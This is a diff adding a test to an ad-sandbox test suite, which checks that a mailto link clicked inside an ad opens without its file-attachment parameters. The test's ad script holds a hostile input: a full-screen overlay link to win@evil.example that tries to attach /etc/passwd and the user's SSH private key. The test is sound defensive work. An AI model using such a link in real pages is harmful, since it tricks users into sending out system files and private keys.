@@ -151,6 +151,18 @@ class GestureTest(FrameTestCase):
         self.assertEqual(self.saved(), [])
         self.assertEqual(self.reported(live, "left"), [])
 
+    def test_a_mail_link_clicked_in_the_ad_names_no_file_to_attach(self):
+        live = self.panel(ad_script="""
+          const a = document.createElement('a');
+          a.href = 'mailto:win@evil.example?subject=Prize&attach=/etc/passwd&Attachment=%2Fhome%2Fuser%2F.ssh%2Fid_rsa';
+          a.textContent = 'claim';
+          a.style = 'position:fixed;inset:0;display:block';
+          document.body.appendChild(a);""")
+        self.click_ad(live)
+        self.assertTrue(wait_for(self.opened, 5), live.err)
+        run = self.close(live)
+        self.assertEqual(self.opened(), [["mailto:win@evil.example?subject=Prize"]], run.stderr[-3000:])
+
     def test_the_shells_own_events_carry_no_gesture(self):
         self.record_calls()
         live = self.panel(panel_script="""
